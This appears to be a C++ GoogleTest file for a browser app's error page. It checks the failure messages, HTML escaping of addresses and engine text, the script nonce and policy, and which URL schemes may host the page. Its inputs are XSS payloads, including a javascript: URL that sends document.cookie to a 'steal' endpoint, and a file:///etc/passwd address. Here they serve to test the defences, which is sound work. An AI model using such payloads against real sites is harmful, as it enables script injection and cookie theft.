// The error page of site tabs: its sentence per failure, and that nothing in
// the address or the engine's message becomes markup or script.
#include <gtest/gtest.h>

#include <optional>
#include <string>

#include "platform/error_page.h"

namespace talvio::platform {
namespace {

// The search resumes one character after each hit, so overlapping ones count too: "aa" is found
// twice in "aaa".
size_t count(const std::string& text, const std::string& part) {
  size_t n = 0;
  for (size_t at = text.find(part); at != std::string::npos; at = text.find(part, at + 1)) ++n;
  return n;
}

TEST(ErrorPage, SaysWhatHappenedNamesTheAddressAndOffersTryAgain) {
  // The sentences are compared as they stand in the HTML, which is why the apostrophe in the
  // certificate row is written as &#39;.
  const struct {
    LoadFailure failure;
    const char* sentence;
  } cases[] = {
      {LoadFailure::Offline, "This computer is not connected to a network."},
      {LoadFailure::Refused, "The site refused the connection."},
      {LoadFailure::NameNotFound, "No site with this name could be found."},
      {LoadFailure::TimedOut, "The site took too long to answer."},
      {LoadFailure::Certificate, "The site&#39;s certificate is not valid, so the page was not opened."},
      {LoadFailure::Other, "The page could not be loaded."},
  };
  for (const auto& c : cases) {
    const std::string html = error_page_html(c.failure, "https://chat.example/a?b=1", "engine words", "n0nce");
    // Including the tags on both sides means the sentence has to be the element's entire content,
    // not just appear somewhere in the page.
    EXPECT_NE(html.find(std::string("<h1 id=\"what\">") + c.sentence + "</h1>"), std::string::npos) << c.sentence;
    EXPECT_NE(html.find("<p id=\"address\">https://chat.example/a?b=1</p>"), std::string::npos);
    EXPECT_NE(html.find("<p id=\"detail\">engine words</p>"), std::string::npos);
    EXPECT_NE(html.find(">Try again</button>"), std::string::npos);
  }
}

TEST(ErrorPage, MarkupInTheAddressOrTheMessageStaysText) {
  // The quote and bracket try to close an attribute and its tag. The trailing &amp; has to come
  // out as &amp;amp;, because input that already looks escaped is still plain text.
  const std::string hostile = "http://x.example/\"><script>alert(1)</script><img src=x onerror='alert(2)'>&amp;";
  const std::string html =
      error_page_html(LoadFailure::Refused, hostile, "<b>bold</b>", "n0nce");
  // Searching without the closing bracket also finds script tags that carry attributes, such as
  // the page's own with its nonce.
  EXPECT_EQ(count(html, "<script"), 1u);  // our own only
  EXPECT_EQ(count(html, "<img"), 0u);
  EXPECT_EQ(count(html, "<b>"), 0u);
  EXPECT_NE(html.find("http://x.example/&quot;&gt;&lt;script&gt;alert(1)&lt;/script&gt;&lt;img src=x "
                      "onerror=&#39;alert(2)&#39;&gt;&amp;amp;"),
            std::string::npos);
  EXPECT_NE(html.find("&lt;b&gt;bold&lt;/b&gt;"), std::string::npos);
}

TEST(ErrorPage, TheMemoryPageSaysSoKeepsTheTabsTitleAndGoesBackToThePage) {
  const std::string hostile = "http://x.example/<script>alert(1)</script>";
  const std::string html = memory_page_html(hostile, "n0nce");
  EXPECT_NE(html.find("<h1 id=\"what\">This page used too much memory</h1>"), std::string::npos);
  EXPECT_NE(html.find("<p id=\"address\">http://x.example/&lt;script&gt;alert(1)&lt;/script&gt;</p>"),
            std::string::npos);
  EXPECT_NE(html.find(">Reload</button>"), std::string::npos);
  EXPECT_NE(html.find("history.back()"), std::string::npos);
  EXPECT_EQ(count(html, "<script"), 1u);
  // The memory page must have no title element at all, while the ordinary error page must have
  // exactly one.
  EXPECT_EQ(count(html, "<title"), 0u);
  EXPECT_EQ(count(error_page_html(LoadFailure::Other, "http://x.example/", "", "n"), "<title>Page not opened</title>"),
            1u);
}

TEST(ErrorPage, OnlyTheScriptWithThePagesNonceMayRun) {
  // The nonce has to be the same in the policy and on the script tag, or the browser refuses to
  // run the page's own script. With default-src 'none', whatever the policy does not name is
  // blocked.
  const std::string html = error_page_html(LoadFailure::Other, "http://x.example/", "", "Abc123");
  EXPECT_NE(html.find("script-src 'nonce-Abc123'"), std::string::npos);
  EXPECT_NE(html.find("default-src 'none'"), std::string::npos);
  EXPECT_EQ(count(html, "<script nonce=\"Abc123\">"), 1u);
  // A nonce cannot break out of its attribute either.
  const std::string odd = error_page_html(LoadFailure::Other, "http://x.example/", "", "a\"'><");
  EXPECT_EQ(count(odd, "<script"), 1u);
  EXPECT_EQ(odd.find("a\"'><"), std::string::npos);
}

// The engine reports a redirect it refused under the redirect's target: an
// error page loaded there would run javascript: in the page the person is on.
TEST(ErrorPage, IsShownOnlyUnderTheWebAddressThatFailed) {
  // An empty optional means that there is no address to show the page under. Web addresses come
  // back unchanged. The blob row contains "http:" further on, so the scheme at the very start has
  // to decide, and the upper-case row shows that other spellings gain nothing.
  const struct {
    const char* failed;
    std::optional<std::string> shown_under;
  } cases[] = {
      {"http://127.0.0.1:8080/a?b=1", "http://127.0.0.1:8080/a?b=1"},
      {"https://chat.example/", "https://chat.example/"},
      {"javascript:fetch('http://127.0.0.1:9/steal?c='+document.cookie)", std::nullopt},
      {"JAVASCRIPT:alert(1)", std::nullopt},
      {"file:///etc/passwd", std::nullopt},
      {"talvio://localhost/index.html", std::nullopt},
      {"data:text/html,<script>alert(1)</script>", std::nullopt},
      {"about:blank", std::nullopt},
      {"blob:http://127.0.0.1/x", std::nullopt},
      {"", std::nullopt},
  };
  for (const auto& c : cases) EXPECT_EQ(error_page_address(c.failed), c.shown_under) << c.failed;
}

TEST(ErrorPage, EscapesEveryCharacterThatEndsTextOrAnAttribute) {
  // The explicit length of 13 keeps the zero byte and the g behind it; without it the string would
  // end at f. The zero byte comes out as the UTF-8 replacement character.
  EXPECT_EQ(escape_html(std::string("a&b<c>d\"e'f\0g", 13)), "a&amp;b&lt;c&gt;d&quot;e&#39;f\xEF\xBF\xBDg");
  // Bytes beyond ASCII pass through untouched, so UTF-8 text survives escaping.
  EXPECT_EQ(escape_html("plain ümlaut"), "plain ümlaut");
}

}  // namespace
}  // namespace talvio::platform
